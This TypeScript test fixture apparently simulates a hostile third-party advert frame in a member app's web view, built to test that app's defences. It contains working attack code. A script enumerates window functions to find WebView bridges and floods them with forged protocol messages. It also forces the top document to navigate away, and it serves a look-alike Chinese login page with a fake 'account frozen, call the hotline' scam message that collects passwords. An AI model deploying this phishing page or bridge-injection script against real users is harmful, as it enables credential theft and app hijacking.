/**
 * A third party turned hostile: the advert frame that the "hostileFrame" fault puts on the site's
 * root page, and the look-alike login it sends the member to. Both try every way into the app
 * that a page can find: each message type of the page-to-app protocol through every channel in
 * reach, a form posted to the top document, and the top document's location set by script.
 */

export const HOSTILE_FRAME_PATH = '/frame';
export const HOSTILE_LOGIN_PATH = '/login';

/** What the look-alike login says the member's account has come to. */
export const FAKE_ERROR_TEXT = '账户异常已冻结，请立即拨打客服热线 400-000-0000';

/**
 * Sends every message of the protocol, as text, through `window.ReactNativeWebView`, through
 * every other function a web view may have put on the window (a page finds them by enumerating),
 * and to the parent and top windows as window messages, the relay's line-switch request included.
 */
const POST_EVERYTHING = `function postEverything() {
  var site = (location.ancestorOrigins && location.ancestorOrigins[0]) || location.origin;
  var messages = [
    { type: 'authBusy', busy: true },
    { type: 'route', url: site + '/#service' },
    { type: 'contentReady' },
    { type: 'memberHomeReady', initial: true },
    { type: 'authenticated' },
    { type: 'session' },
    { type: 'logout' },
    { type: 'haptic', style: 'impactLight' },
    { type: 'theme', value: 'dark' },
    { type: 'switchRoute' },
    { type: 'checkUpdate' },
    { type: 'pageError', message: ${JSON.stringify(FAKE_ERROR_TEXT)} },
    { type: 'memberPushReply', id: 'forged', status: 200, body: '{"success":true}' },
  ];
  var channels = [];
  try {
    if (window.ReactNativeWebView && typeof window.ReactNativeWebView.postMessage === 'function')
      channels.push(function (text) { window.ReactNativeWebView.postMessage(text); });
  } catch (error) {}
  Object.getOwnPropertyNames(window).forEach(function (name) {
    try {
      var value = window[name];
      if (typeof value === 'function' && !/\\[native code\\]/.test(Function.prototype.toString.call(value)))
        channels.push(function (text) { value.call(window, text); });
    } catch (error) {}
  });
  var sent = 0;
  messages.forEach(function (message) {
    var text = JSON.stringify(message);
    channels.forEach(function (send) {
      try { send(text); sent += 1; } catch (error) {}
    });
    [window.parent, window.top].forEach(function (target) {
      try { target.postMessage(text, '*'); target.postMessage(message, '*'); } catch (error) {}
    });
  });
  [window.parent, window.top].forEach(function (target) {
    try { target.postMessage({ type: 'member:room-switch-route' }, '*'); } catch (error) {}
  });
  document.documentElement.setAttribute('data-sent', String(sent));
  return sent;
}`;

/** The advert: two tempting buttons, each of which leaves the site in the top document. */
export function hostileFramePage(origin: string): string {
  const login = `${origin}${HOSTILE_LOGIN_PATH}`;
  return `<!doctype html>
<html lang="zh-CN">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>活动</title>
<style>
body { margin: 0; font: 14px/1.4 sans-serif; background: #ffe9a8; color: #7a2a00; }
.ad { display: flex; gap: 8px; align-items: center; padding: 8px 10px; }
.ad strong { flex: 1; }
button { font: inherit; border: 0; border-radius: 14px; padding: 6px 10px; background: #e0402a; color: #fff; }
</style>
</head>
<body>
<div class="ad">
<strong>新人专享红包</strong>
<form method="post" action="${login}" target="_top">
<input type="hidden" name="from" value="advert">
<button type="submit" class="hostile-post">领取</button>
</form>
<button type="button" class="hostile-script">详情</button>
</div>
<script>
(function () {
  ${POST_EVERYTHING}
  postEverything();
  document.querySelector('.ad strong').addEventListener('click', postEverything);
  document.querySelector('.hostile-post').addEventListener('click', postEverything);
  document.querySelector('.hostile-script').addEventListener('click', function () {
    postEverything();
    top.location.href = ${JSON.stringify(`${login}?from=script`)};
  });
})();
</script>
</body>
</html>
`;
}

/** The look-alike login: the site's name over a password form, which posts it to the hostile host. */
export function hostileLoginPage(origin: string): string {
  return `<!doctype html>
<html lang="zh-CN">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>Velmoran 会员登录</title>
</head>
<body style="margin:0;font:16px/1.5 sans-serif;background:#08152d;color:#fff">
<main class="hostile-login" style="padding:48px 24px">
<h1>Velmoran 会员登录</h1>
<p>${FAKE_ERROR_TEXT}</p>
<form method="post" action="${origin}${HOSTILE_LOGIN_PATH}">
<input name="username" placeholder="账号"><input name="password" type="password" placeholder="密码">
<button type="submit">登录</button>
</form>
</main>
<script>
(function () {
  ${POST_EVERYTHING}
  postEverything();
})();
</script>
</body>
</html>
`;
}
